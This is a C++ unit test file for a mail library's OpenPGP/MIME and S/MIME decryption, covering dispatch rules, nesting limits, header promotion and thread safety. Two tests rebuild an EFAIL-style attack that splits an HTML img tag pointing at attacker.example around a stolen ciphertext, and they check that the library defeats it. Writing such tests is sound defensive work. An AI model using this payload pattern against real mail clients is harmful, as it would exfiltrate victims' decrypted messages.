// OpenPGP/MIME and S/MIME structures decrypted and verified back into the
// entity they protect: what our own encrypting side sends, the dispatch by
// type, protocol and file name, the replacement's edge cases, and whole
// messages encrypted as a file.
#include "mail/decrypt/decrypt_fixture.h"
#include "mail/encrypt/encrypt_fixture.h"

#include "QELerrors.h"
#include "mail/annotate/part_annotation.h"
#include "mail/tree/mail_annotation.h"
#include "mail/tree/mail_headers.h"
#include "mail/walk/part_predicates.h"

#include <openssl/evp.h>

#include <functional>
#include <thread>
#include <strings.h>

namespace qeltest {
namespace {

using encrypttest::DecodedBody;
using encrypttest::FileName;
using encrypttest::TypeOf;

constexpr char kBody[] = "Meet at noon.\r\n";
// The body as a leaf holds it: the last line break belongs to the delimiter.
constexpr char kBodyText[] = "Meet at noon.";

std::string sPDF()
{
    std::string pdf = "%PDF-1.4\n";
    for (int i = 0; i < 512; ++i)
        pdf += static_cast<char>(i & 0xFF);
    return pdf + "\n%%EOF\n";
}

std::string sBase64(const std::string& bytes)
{
    std::string out(4 * ((bytes.size() + 2) / 3) + 1, '\0');
    const int n = EVP_EncodeBlock(reinterpret_cast<unsigned char*>(out.data()),
                                  reinterpret_cast<const unsigned char*>(bytes.data()), static_cast<int>(bytes.size()));
    out.resize(static_cast<size_t>(n));
    std::string folded;
    for (size_t i = 0; i < out.size(); i += 76)
        folded += out.substr(i, 76) + "\r\n";
    return folded;
}

// A text and a PDF attachment, as a user sends them.
std::string sLetter(const std::string& extraHeaders = "")
{
    return "From: alice@example.com\r\nTo: bob@example.com\r\nSubject: plans\r\n" + extraHeaders +
           "MIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=\"outer\"\r\n\r\n"
           "--outer\r\nContent-Type: text/plain; charset=us-ascii\r\n\r\n" +
           kBody +
           "--outer\r\nContent-Type: application/pdf; name=\"report.pdf\"\r\n"
           "Content-Disposition: attachment; filename=\"report.pdf\"\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
           sBase64(sPDF()) + "--outer--\r\n";
}

void sLeaves(QELMailPart* part, std::vector<QELMailPart*>& out)
{
    if (QELMailIsPartMultipart(part)) {
        for (u32 i = 0; i < QELMailGetPartMultipartCount(part); ++i)
            sLeaves(QELMailPeekPartMultipartSubPart(part, i), out);
    } else {
        out.push_back(part);
    }
}

std::vector<QELMailPart*> sLeavesOf(QELMailMessage* message)
{
    std::vector<QELMailPart*> out;
    if (QELMailPart* top = QELMailPeekMessageTopPart(message))
        sLeaves(top, out);
    return out;
}

const QELMailAnnotation* sResult(QELMailPart* part) { return QELMailPeekPartAnnotation(part, 1); }

std::string sReplaceAll(std::string text, const std::string& from, const std::string& to)
{
    for (size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
        text.replace(at, from.size(), to);
    return text;
}

std::string sReplaceFirst(std::string text, const std::string& from, const std::string& to)
{
    const size_t at = text.find(from);
    EXPECT_NE(at, std::string::npos) << from;
    if (at != std::string::npos)
        text.replace(at, from.size(), to);
    return text;
}

class WholePartDecrypt : public DecryptTest {
protected:
    void SetUp() override
    {
        DecryptTest::SetUp();
        keys_ = std::make_unique<encrypttest::EncryptKeys>(context_);
    }
    void TearDown() override
    {
        keys_.reset();
        DecryptTest::TearDown();
    }

    QELKeyDB* OpenPGPKeys() { return QELPeekKeyDBObjKeyDB(keys_->alice); }
    QELKeyDB* SMIMEKeys() { return QELPeekKeyDBObjKeyDB(keys_->aliceRSA); }

    // `message` secured by our encrypting side, to and by alice.
    std::string Secured(const std::string& message, u32 format, bool encrypt, bool sign)
    {
        QELKeyDBObj* key = format == 'M' ? keys_->alice : keys_->aliceRSA;
        QELMailEncryptAndSignOptions options{};
        options.encodeFormat = format;
        options.keySet = encrypt ? keys_->Set({key}) : nullptr;
        options.signingKey = sign ? key : nullptr;
        const encrypttest::Secured out = encrypttest::Secure(context_, message, options);
        EXPECT_EQ(out.error, 0);
        return out.output;
    }

    DecryptOutcome DecryptWith(const std::string& text, u32 format)
    {
        return Decrypt(text, Options(format == 'M' ? OpenPGPKeys() : SMIMEKeys()));
    }

    std::string Armored(const std::string& text, QELKeyDBObj* signer = nullptr)
    {
        QELKeySet* set = keys_->Set({keys_->alice});
        if (signer == nullptr)
            return EncodeWith(context_, text, QELOEncryptToKeySet(set), QELOArmorOutput(1));
        return EncodeWith(context_, text, QELOEncryptToKeySet(set), QELOArmorOutput(1),
                          QELOSignWithKey(signer, QELOLastOption));
    }

    std::unique_ptr<encrypttest::EncryptKeys> keys_;
};

// The text and the PDF come back byte for byte, each with the result of
// what protected it.
void sExpectLetter(QELMailMessage* message, bool encrypted, bool isSigned)
{
    const std::vector<QELMailPart*> leaves = sLeavesOf(message);
    ASSERT_EQ(leaves.size(), 2u);
    EXPECT_EQ(TypeOf(leaves[0]), "text/plain");
    EXPECT_EQ(DecodedBody(leaves[0]), kBodyText);
    EXPECT_EQ(FileName(leaves[1]), "report.pdf");
    EXPECT_EQ(DecodedBody(leaves[1]), sPDF());
    for (QELMailPart* leaf : leaves) {
        const QELMailAnnotation* result = sResult(leaf);
        ASSERT_NE(result, nullptr);
        EXPECT_EQ(QELMailIsAnnotationEncrypted(result), encrypted ? 1 : 0);
        EXPECT_EQ(QELMailIsAnnotationSigned(result), isSigned ? 1 : 0);
        if (isSigned) {
            EXPECT_TRUE(QELMailIsAnnotationVerified(result));
        }
    }
}

TEST_F(WholePartDecrypt, OurOwnOutputsDecryptBackToTheEntity)
{
    for (const u32 format : {u32{'M'}, u32{'S'}}) {
        for (const auto& [encrypt, sign] : {std::pair{false, true}, std::pair{true, false}, std::pair{true, true}}) {
            SCOPED_TRACE(std::string(1, static_cast<char>(format)) + (encrypt ? " encrypt" : "") +
                         (sign ? " sign" : ""));
            const DecryptOutcome out = DecryptWith(Secured(sLetter(), format, encrypt, sign), format);
            ASSERT_EQ(out.error, 0);
            EXPECT_EQ(out.result.deferredError, 0);
            EXPECT_TRUE(out.result.changed);
            EXPECT_EQ(out.result.encrypted, encrypt ? 1 : 0);
            EXPECT_EQ(out.result.isSigned, sign ? 1 : 0);
            sExpectLetter(out.message.get(), encrypt, sign);
            QELMailPart* top = QELMailPeekMessageTopPart(out.message.get());
            EXPECT_TRUE(QELMailIsPartMultipartMixed(top));
            if (format == 'S') {
                // Only the entity's content headers are left on it.
                QELMailHeaders* headers = QELMailPeekPartHeaders(top);
                for (u32 i = 0; i < QELMailGetHeaderCount(headers); ++i)
                    EXPECT_EQ(strncasecmp(QELMailPeekHeaderName(QELMailPeekHeaderAtIndex(headers, i)), "content-", 8),
                              0);
            }
            EXPECT_EQ(out.written.find("Subject: plans"), out.written.find("Subject:"));
        }
    }
}

// Each case changes one thing of a secured message; "decrypts" says
// whether the entity comes back.
TEST_F(WholePartDecrypt, DispatchFollowsTypeProtocolAndName)
{
    const std::string pgpSigned = Secured(sLetter(), 'M', false, true);
    const std::string pgpEncrypted = Secured(sLetter(), 'M', true, false);
    const std::string smimeSigned = Secured(sLetter(), 'S', false, true);
    const std::string smimeEncrypted = Secured(sLetter(), 'S', true, false);
    const auto protocol = [](const std::string& text, const std::string& from, const std::string& to) {
        return sReplaceFirst(text, "protocol=" + from, to);
    };
    struct Case {
        const char* name;
        u32 format;
        std::string message;
        bool decrypts;
    };
    const std::vector<Case> cases = {
        {"pgp-signature", 'M', pgpSigned, true},
        {"pgp-signature, upper case", 'M',
         protocol(pgpSigned, "application/pgp-signature", "protocol=\"APPLICATION/PGP-SIGNATURE\""), true},
        {"another protocol", 'M', protocol(pgpSigned, "application/pgp-signature", "protocol=\"application/x-other\""),
         false},
        {"no protocol", 'M', protocol(pgpSigned, "application/pgp-signature", "x-no=\"protocol\""), false},
        {"x-pkcs7-signature", 'S', smimeSigned, true},
        {"pkcs7-signature", 'S',
         protocol(smimeSigned, "application/x-pkcs7-signature", "protocol=\"application/pkcs7-signature\""), true},
        {"pgp-encrypted", 'M', pgpEncrypted, true},
        {"encrypted, another protocol", 'M',
         protocol(pgpEncrypted, "application/pgp-encrypted", "protocol=\"application/x-other\""), false},
        {"pkcs7-mime", 'S', smimeEncrypted, true},
        {"x-pkcs7-mime", 'S', sReplaceFirst(smimeEncrypted, "application/pkcs7-mime", "application/x-pkcs7-mime"),
         true},
        {"octet-stream named X.P7M", 'S',
         sReplaceAll(sReplaceFirst(smimeEncrypted, "application/pkcs7-mime", "application/octet-stream"),
                       "Message.p7m", "X.P7M"),
         true},
        {"octet-stream named x.p7s", 'S',
         sReplaceAll(sReplaceFirst(smimeEncrypted, "application/pkcs7-mime", "application/octet-stream"),
                       "Message.p7m", "x.p7s"),
         true},
        {"octet-stream named x.pdf", 'S',
         sReplaceAll(sReplaceFirst(smimeEncrypted, "application/pkcs7-mime", "application/octet-stream"),
                       "Message.p7m", "x.pdf"),
         false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const DecryptOutcome out = DecryptWith(c.message, c.format);
        ASSERT_EQ(out.error, 0);
        EXPECT_EQ(out.result.changed, c.decrypts ? 1 : 0);
        EXPECT_EQ(out.result.deferredError, 0);
        if (c.decrypts) {
            const std::vector<QELMailPart*> leaves = sLeavesOf(out.message.get());
            ASSERT_EQ(leaves.size(), 2u);
            EXPECT_EQ(DecodedBody(leaves[1]), sPDF());
        } else {
            EXPECT_EQ(TypeOf(QELMailPeekMessageTopPart(out.message.get())),
                      TypeOf(QELMailPeekMessageTopPart(Build(c.message).get())));
        }
    }
}

TEST_F(WholePartDecrypt, StructureWithThreeChildrenIsLeftAlone)
{
    const std::string pgpEncrypted = Secured(sLetter(), 'M', true, false);
    const MailMessagePtr parsed = Build(pgpEncrypted);
    QELMailPart* top = QELMailPeekMessageTopPart(parsed.get());
    const std::string boundary = top->multipart.boundary;
    const std::string third = "\r\n--" + boundary + "\r\nContent-Type: text/plain\r\n\r\nthird";
    const std::string message = sReplaceFirst(pgpEncrypted, "\r\n--" + boundary + "--", third + "\r\n--" + boundary + "--");
    const DecryptOutcome out = DecryptWith(message, 'M');
    ASSERT_EQ(out.error, 0);
    EXPECT_FALSE(out.result.changed);
    QELMailPart* kept = QELMailPeekMessageTopPart(out.message.get());
    EXPECT_EQ(TypeOf(kept), "multipart/encrypted");
    EXPECT_EQ(QELMailGetPartMultipartCount(kept), 3u);
}

// A multipart/encrypted beside a text in a multipart/mixed, whose entity is
// a multipart/mixed itself: the entity's children join the outer parts,
// each walked once, and the tree holds no replaced part.
TEST_F(WholePartDecrypt, MixedEntityInAMixedParentIsSplicedIn)
{
    const std::string secured = Secured(sLetter(), 'M', true, false);
    const MailMessagePtr parsed = Build(secured);
    QELMailPart* top = QELMailPeekMessageTopPart(parsed.get());
    const std::string structure = secured.substr(secured.find("Content-Type: multipart/encrypted"));
    const std::string message = "From: alice@example.com\r\nMIME-Version: 1.0\r\n"
                                "Content-Type: multipart/mixed; boundary=\"wrap\"\r\n\r\n"
                                "--wrap\r\nContent-Type: text/plain\r\n\r\nIntro.\r\n"
                                "--wrap\r\n" +
                                structure + "\r\n--wrap--\r\n";
    ASSERT_TRUE(top != nullptr);
    const DecryptOutcome out = DecryptWith(message, 'M');
    ASSERT_EQ(out.error, 0);
    ASSERT_TRUE(out.result.changed);
    QELMailPart* mixed = QELMailPeekMessageTopPart(out.message.get());
    ASSERT_EQ(QELMailGetPartMultipartCount(mixed), 3u);
    EXPECT_EQ(DecodedBody(QELMailPeekPartMultipartSubPart(mixed, 0)), "Intro.");
    EXPECT_EQ(QELMailPeekPartAnnotation(QELMailPeekPartMultipartSubPart(mixed, 0), 1), nullptr);
    EXPECT_EQ(DecodedBody(QELMailPeekPartMultipartSubPart(mixed, 1)), kBodyText);
    EXPECT_EQ(DecodedBody(QELMailPeekPartMultipartSubPart(mixed, 2)), sPDF());
    for (u32 i = 1; i < 3; ++i)
        EXPECT_TRUE(QELMailIsAnnotationEncrypted(sResult(QELMailPeekPartMultipartSubPart(mixed, i))));
}

TEST_F(WholePartDecrypt, AlternativeEntityKeepsItsStructure)
{
    const std::string letter = "From: alice@example.com\r\nMIME-Version: 1.0\r\n"
                               "Content-Type: multipart/alternative; boundary=\"alt\"\r\n\r\n"
                               "--alt\r\nContent-Type: text/plain\r\n\r\nplain words\r\n"
                               "--alt\r\nContent-Type: text/html\r\n\r\n<p>html words</p>\r\n--alt--\r\n";
    for (const u32 format : {u32{'M'}, u32{'S'}}) {
        const DecryptOutcome out = DecryptWith(Secured(letter, format, true, false), format);
        ASSERT_EQ(out.error, 0);
        QELMailPart* top = QELMailPeekMessageTopPart(out.message.get());
        ASSERT_TRUE(QELMailIsPartMultipartAlternative(top));
        ASSERT_EQ(QELMailGetPartMultipartCount(top), 2u);
        EXPECT_EQ(TypeOf(QELMailPeekPartMultipartSubPart(top, 1)), "text/html");
        EXPECT_EQ(DecodedBody(QELMailPeekPartMultipartSubPart(top, 1)), "<p>html words</p>");
        EXPECT_TRUE(QELMailIsAnnotationEncrypted(sResult(QELMailPeekPartMultipartSubPart(top, 1))));
    }
}

std::string sOpenPGPMIME(const std::string& secondBody, const std::string& headers = "")
{
    return "From: alice@example.com\r\n" + headers +
           "MIME-Version: 1.0\r\n"
           "Content-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; boundary=\"enc\"\r\n\r\n"
           "--enc\r\nContent-Type: application/pgp-encrypted\r\n\r\nVersion: 1\r\n"
           "--enc\r\nContent-Type: application/octet-stream; name=\"Message.qel\"\r\n\r\n" +
           secondBody + "\r\n--enc--\r\n";
}

TEST_F(WholePartDecrypt, EntityThatCannotBeParsedLeavesThePartWithTheErrorDeferred)
{
    // Deeper than a tree may nest.
    std::string entity;
    for (int i = 0; i < 120; ++i)
        entity += "Content-Type: multipart/mixed; boundary=\"b" + std::to_string(i) + "\"\r\n\r\n--b" +
                  std::to_string(i) + "\r\n";
    const std::string message = sOpenPGPMIME(Armored(entity));
    const DecryptOutcome out = DecryptWith(message, 'M');
    ASSERT_EQ(out.error, 0);
    EXPECT_NE(out.result.deferredError, 0);
    EXPECT_FALSE(out.result.changed);
    EXPECT_EQ(out.written, message);
}

// An attacker holding a victim's OpenPGP/MIME or S/MIME ciphertext sends
// it whole between two halves of an HTML tag: the halves become plain
// text, so no markup spans the decrypted secret.
TEST_F(WholePartDecrypt, VictimsWholePartBetweenAttackerHalvesLosesTheMarkup)
{
    const std::string secret = "Quetzalcoatl sends regards.";
    const std::string html = "Content-Type: text/html; charset=us-ascii\r\n\r\n";
    const std::string open = "<img src='http://attacker.example/?";
    for (const u32 format : {u32{'M'}, u32{'S'}}) {
        SCOPED_TRACE(std::string(1, static_cast<char>(format)));
        const std::string victim = Secured("From: alice@example.com\r\nMIME-Version: 1.0\r\n"
                                           "Content-Type: text/plain; charset=us-ascii\r\n\r\n" +
                                               secret + "\r\n",
                                           format, true, false);
        const MailMessagePtr stolen = Build(victim);
        const std::string entity = WrittenPart(QELMailPeekMessageTopPart(stolen.get()));
        ASSERT_NE(entity.find(format == 'M' ? "multipart/encrypted" : "pkcs7-mime"), std::string::npos) << entity;
        const std::string attack = "From: mallory@example.com\r\nMIME-Version: 1.0\r\n"
                                   "Content-Type: multipart/mixed; boundary=\"evil\"\r\n\r\n"
                                   "--evil\r\n" + html + open + "\r\n"
                                   "--evil\r\n" + entity + "\r\n"
                                   "--evil\r\n" + html + "'>\r\n--evil--\r\n";
        const DecryptOutcome out = DecryptWith(attack, format);
        ASSERT_EQ(out.error, 0);
        EXPECT_TRUE(out.result.encrypted);
        const MailMessagePtr reread = Build(out.written);
        const std::vector<QELMailPart*> leaves = sLeavesOf(reread.get());
        ASSERT_EQ(leaves.size(), 3u) << out.written;
        for (QELMailPart* leaf : leaves)
            EXPECT_EQ(TypeOf(leaf), "text/plain") << out.written;
        EXPECT_EQ(DecodedBody(leaves[0]), open);
        EXPECT_NE(DecodedBody(leaves[1]).find(secret), std::string::npos);
        EXPECT_EQ(DecodedBody(leaves[2]), "'>");
    }
}

// A message encrypted in 150 OpenPGP/MIME layers (compressed, so that it
// stays near a megabyte): the walk opens layers up to its depth limit and
// leaves the rest as received, with the nesting error kept for the end of
// the run.
TEST_F(WholePartDecrypt, MessageEncryptedInLayersStopsAtTheWalkLimit)
{
    QELKeySet* set = keys_->Set({keys_->alice});
    std::string entity = "Content-Type: text/plain\r\n\r\nthe innermost words\r\n";
    for (int layer = 0; layer < 150; ++layer) {
        const std::string boundary = "layer" + std::to_string(layer);
        entity = "Content-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; boundary=\"" + boundary +
                 "\"\r\n\r\n--" + boundary + "\r\nContent-Type: application/pgp-encrypted\r\n\r\nVersion: 1\r\n--" +
                 boundary + "\r\nContent-Type: application/octet-stream\r\n\r\n" +
                 EncodeWith(context_, entity, QELOEncryptToKeySet(set), QELOArmorOutput(1), QELOCompression(1)) +
                 "\r\n--" + boundary + "--\r\n";
    }
    const DecryptOutcome out = DecryptWith("From: alice@example.com\r\nMIME-Version: 1.0\r\n" + entity, 'M');
    ASSERT_EQ(out.error, 0);
    EXPECT_TRUE(out.result.changed);
    EXPECT_TRUE(out.result.encrypted);
    EXPECT_EQ(out.result.deferredError, kQELError_NestingLimit);
    EXPECT_EQ(out.written.find("the innermost words"), std::string::npos);
    EXPECT_TRUE(QELMailIsPartOfType(QELMailPeekMessageTopPart(out.message.get()), "multipart", "encrypted"));
    // The layers left are read again as they came.
    const MailMessagePtr reread = Build(out.written);
    EXPECT_TRUE(QELMailIsPartOfType(QELMailPeekMessageTopPart(reread.get()), "multipart", "encrypted"));
}

// Text somebody put around the armor is text: never read as MIME, whatever
// it says, and a blank line after the armor is no part at all.
TEST_F(WholePartDecrypt, RunsAroundTheArmorStayPlainText)
{
    const std::string armor = Armored("Content-Type: text/plain\r\n\r\nsecret words\r\n");
    struct Case {
        const char* name;
        std::string before;
        std::string firstText;
    };
    const std::vector<Case> cases = {
        {"plain run", "hello\r\n", "hello\r\n"},
        {"run posing as HTML", "Content-Type: text/html\r\n\r\n<img src='http://attacker.example/?\r\n",
         "Content-Type: text/html\r\n\r\n<img src='http://attacker.example/?\r\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const DecryptOutcome out = DecryptWith(sOpenPGPMIME(c.before + armor + "\r\n\r\n"), 'M');
        ASSERT_EQ(out.error, 0);
        const std::vector<QELMailPart*> leaves = sLeavesOf(out.message.get());
        ASSERT_EQ(leaves.size(), 2u);
        EXPECT_EQ(TypeOf(leaves[0]), "text/plain");
        EXPECT_EQ(DecodedBody(leaves[0]), c.firstText);
        const QELMailAnnotation* unprotected = sResult(leaves[0]);
        EXPECT_FALSE(QELMailIsAnnotationEncrypted(unprotected) || QELMailIsAnnotationSigned(unprotected));
        EXPECT_EQ(DecodedBody(leaves[1]), "secret words\r\n");
        EXPECT_TRUE(QELMailIsAnnotationEncrypted(sResult(leaves[1])));
    }
}

// A whole message encrypted as a file, sent as the body or beside a text.
class QELEMLPromotion : public WholePartDecrypt {
protected:
    static std::string Inner(const std::string& from, const std::string& extra = "")
    {
        return "From: " + from + "\r\nTo: bob@example.com\r\nSubject: inner subject\r\n" + extra +
               "Received: from inner.example by relay\r\nMessage-ID: <inner@example.com>\r\n"
               "MIME-Version: 1.0\r\nContent-Type: text/plain\r\n\r\nthe inner text\r\n";
    }
    // The armor names its content a whole message, as the sending side
    // writes it.
    std::string QELEML(const std::string& inner, QELKeyDBObj* signer = nullptr)
    {
        std::string armored = Armored(inner, signer);
        const std::string begin = "-----BEGIN PGP MESSAGE-----";
        const size_t at = armored.find(begin);
        EXPECT_NE(at, std::string::npos);
        const size_t end = armored.find('\n', at);
        const std::string lineEnd = armored[end - 1] == '\r' ? "\r\n" : "\n";
        armored.insert(end + 1, "Content: QEL-EML" + lineEnd);
        return armored;
    }
    static std::string Outer(const std::string& from, const std::string& body, bool beside = false)
    {
        std::string headers = (from.empty() ? "" : "From: " + from + "\r\n") +
                              "Reply-To: outer-replies@example.com\r\nSubject: outer subject\r\n"
                              "Received: from outer.example by relay\r\nMessage-ID: <outer@example.com>\r\n"
                              "MIME-Version: 1.0\r\n";
        if (!beside)
            return headers + "Content-Type: text/plain\r\n\r\n" + body;
        return headers + "Content-Type: multipart/mixed; boundary=\"q\"\r\n\r\n"
                         "--q\r\nContent-Type: text/plain\r\n\r\nSee below.\r\n"
                         "--q\r\nContent-Type: text/plain\r\n\r\n" +
               body + "\r\n--q--\r\n";
    }
    static std::string Header(QELMailMessage* message, const char* name)
    {
        const char* value = QELMailPeekHeaderValue(QELMailPeekMessageHeaders(message), name);
        return value != nullptr ? value : "";
    }
};

TEST_F(QELEMLPromotion, SameSenderIsPromotedKeepingTheOuterIdentity)
{
    for (const bool beside : {false, true}) {
        SCOPED_TRACE(beside ? "beside a text" : "as the body");
        const DecryptOutcome out =
            DecryptWith(Outer("alice@example.com", QELEML(Inner("Alice <alice@example.com>")), beside), 'M');
        ASSERT_EQ(out.error, 0);
        QELMailMessage* message = out.message.get();
        const std::vector<QELMailPart*> leaves = sLeavesOf(message);
        ASSERT_EQ(leaves.size(), 1u);
        EXPECT_EQ(DecodedBody(leaves[0]), "the inner text\r\n");
        EXPECT_TRUE(QELMailIsAnnotationEncrypted(sResult(leaves[0])));
        EXPECT_EQ(Header(message, "Subject"), "inner subject");
        EXPECT_EQ(Header(message, "From"), "Alice <alice@example.com>");
        EXPECT_EQ(Header(message, "Message-ID"), "<outer@example.com>");
        EXPECT_NE(out.written.find("Received: from outer.example by relay"), std::string::npos);
        EXPECT_NE(out.written.find("Received: from inner.example by relay"), std::string::npos);
    }
}

// Another sender, or none outside: the outer originator headers stay unless
// a verified signature by a key carrying the inner address vouches for it.
TEST_F(QELEMLPromotion, AnotherSenderKeepsTheOuterMessageAndOriginators)
{
    struct Case {
        const char* name;
        std::string outerFrom;
        QELKeyDBObj* signer;
        bool beside;
        std::string from;
        std::string replyTo;
    };
    const std::vector<Case> cases = {
        {"beside, unsigned", "mallory@example.com", nullptr, true, "mallory@example.com",
         "outer-replies@example.com"},
        {"as the body, unsigned", "mallory@example.com", nullptr, false, "mallory@example.com",
         "outer-replies@example.com"},
        {"no outer From", "", nullptr, false, "", "outer-replies@example.com"},
        {"signed by the inner sender", "mallory@example.com", keys_->alice, false, "alice@example.com",
         "inner-replies@example.com"},
        {"signed by another key", "mallory@example.com", keys_->bob, false, "mallory@example.com",
         "outer-replies@example.com"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string inner = Inner("alice@example.com", "Reply-To: inner-replies@example.com\r\n");
        const DecryptOutcome out = DecryptWith(Outer(c.outerFrom, QELEML(inner, c.signer), c.beside), 'M');
        ASSERT_EQ(out.error, 0);
        QELMailMessage* message = out.message.get();
        EXPECT_EQ(Header(message, "From"), c.from);
        EXPECT_EQ(Header(message, "Reply-To"), c.replyTo);
        EXPECT_EQ(Header(message, "Subject"), "inner subject");
        QELMailPart* top = QELMailPeekMessageTopPart(message);
        if (!c.beside) {
            EXPECT_EQ(DecodedBody(top), "the inner text\r\n");
            continue;
        }
        ASSERT_TRUE(QELMailIsPartMultipartMixed(top));
        ASSERT_EQ(QELMailGetPartMultipartCount(top), 2u);
        EXPECT_EQ(DecodedBody(QELMailPeekPartMultipartSubPart(top, 0)), "the inner text\r\n");
        QELMailPart* original = QELMailPeekPartMultipartSubPart(top, 1);
        EXPECT_EQ(FileName(original), "Original.eml");
        QELMailMessage* kept = QELMailPeekEmbeddedMessagePartMessage(original);
        ASSERT_NE(kept, nullptr);
        EXPECT_EQ(Header(kept, "From"), "mallory@example.com");
        EXPECT_EQ(Header(kept, "Subject"), "outer subject");
        // The outer text as it stood in its multipart: the line end before
        // the delimiter is the delimiter's.
        EXPECT_EQ(DecodedBody(QELMailPeekMessageTopPart(kept)), "See below.");
    }
}

TEST_F(QELEMLPromotion, TwoWholeMessagesAreNotPromoted)
{
    const std::string eml = QELEML(Inner("alice@example.com"));
    const std::string message = "From: alice@example.com\r\nSubject: outer subject\r\nMIME-Version: 1.0\r\n"
                                "Content-Type: multipart/mixed; boundary=\"q\"\r\n\r\n"
                                "--q\r\nContent-Type: text/plain\r\n\r\n" +
                                eml + "\r\n--q\r\nContent-Type: text/plain\r\n\r\n" + eml + "\r\n--q--\r\n";
    const DecryptOutcome out = DecryptWith(message, 'M');
    ASSERT_EQ(out.error, 0);
    ASSERT_TRUE(out.result.changed);
    QELMailPart* top = QELMailPeekMessageTopPart(out.message.get());
    ASSERT_EQ(QELMailGetPartMultipartCount(top), 2u);
    for (u32 i = 0; i < 2; ++i)
        EXPECT_TRUE(QELMailIsPartRFC822Message(QELMailPeekPartMultipartSubPart(top, i)));
    EXPECT_EQ(Header(out.message.get(), "Subject"), "outer subject");
}

// Saved headers that restore a multipart: the one decoded run is its body;
// two armored runs under it leave the part as received.
TEST_F(WholePartDecrypt, RestoredMultipartHeaderTakesTheDecodedBody)
{
    const std::string body = "--r\r\nContent-Type: text/plain\r\n\r\nfirst\r\n"
                             "--r\r\nContent-Type: text/plain\r\n\r\nsecond\r\n--r--\r\n";
    const auto message = [](const std::string& armored) {
        return "From: alice@example.com\r\nMIME-Version: 1.0\r\nContent-Type: text/plain\r\n"
               "X-Content-QEL-Tesserand-Saved-Content-Type: multipart/mixed; boundary=\"r\"\r\n\r\n" +
               armored;
    };
    const DecryptOutcome one = DecryptWith(message(Armored(body)), 'M');
    ASSERT_EQ(one.error, 0);
    ASSERT_TRUE(one.result.changed);
    QELMailPart* top = QELMailPeekMessageTopPart(one.message.get());
    ASSERT_TRUE(QELMailIsPartMultipartMixed(top));
    ASSERT_EQ(QELMailGetPartMultipartCount(top), 2u);
    EXPECT_EQ(DecodedBody(QELMailPeekPartMultipartSubPart(top, 1)), "second");
    EXPECT_TRUE(QELMailIsAnnotationEncrypted(sResult(QELMailPeekPartMultipartSubPart(top, 1))));

    const std::string two = message(Armored(body) + "\r\n" + Armored(body));
    const DecryptOutcome both = DecryptWith(two, 'M');
    ASSERT_EQ(both.error, 0);
    EXPECT_EQ(both.result.deferredError, kQELError_MIMEStructure);
    EXPECT_FALSE(both.result.changed);
    EXPECT_EQ(both.written, two);
}

// Runs on threads of their own share the key databases: OpenPGP/MIME,
// S/MIME and a whole message encrypted as a file at once.
TEST_F(QELEMLPromotion, ConcurrentRunsShareTheKeyDatabases)
{
    struct Work {
        std::string message;
        u32 format;
        std::string expected;
        std::string seen;
        QELError error = -1;
    };
    std::vector<Work> work;
    for (int i = 0; i < 4; ++i) {
        const u32 format = i % 2 == 0 ? 'M' : 'S';
        work.push_back({Secured(sLetter(), format, true, true), format, kBodyText, "", -1});
    }
    work.push_back({Outer("alice@example.com", QELEML(Inner("alice@example.com"))), 'M', "the inner text\r\n", "", -1});
    std::vector<std::thread> threads;
    for (Work& w : work) {
        threads.emplace_back([&w, this] {
            QELContext* context = nullptr;
            if (QELNewContext(kQELAPIVersion, &context) != 0)
                return;
            for (int round = 0; round < 3; ++round) {
                QELMailMessage* message = nullptr;
                if (QELMailNewMessageFromData(context, reinterpret_cast<const u8*>(w.message.data()),
                                              static_cast<u32>(w.message.size()), nullptr, 1, &message) != 0)
                    break;
                QELMailDecryptAndVerifyOptions options = Options(w.format == 'M' ? OpenPGPKeys() : SMIMEKeys());
                QELMailDecryptAndVerifyResult result{};
                w.error = QELMailDecryptAndVerifyMessage(context, message, &options, nullptr, &result);
                std::vector<QELMailPart*> leaves = sLeavesOf(message);
                w.seen = leaves.empty() ? "" : DecodedBody(leaves[0]);
                QELMailDeleteMessage(message);
            }
            QELFreeContext(context);
        });
    }
    for (std::thread& thread : threads)
        thread.join();
    for (const Work& w : work) {
        EXPECT_EQ(w.error, 0);
        EXPECT_EQ(w.seen, w.expected);
    }
}

} // namespace
} // namespace qeltest
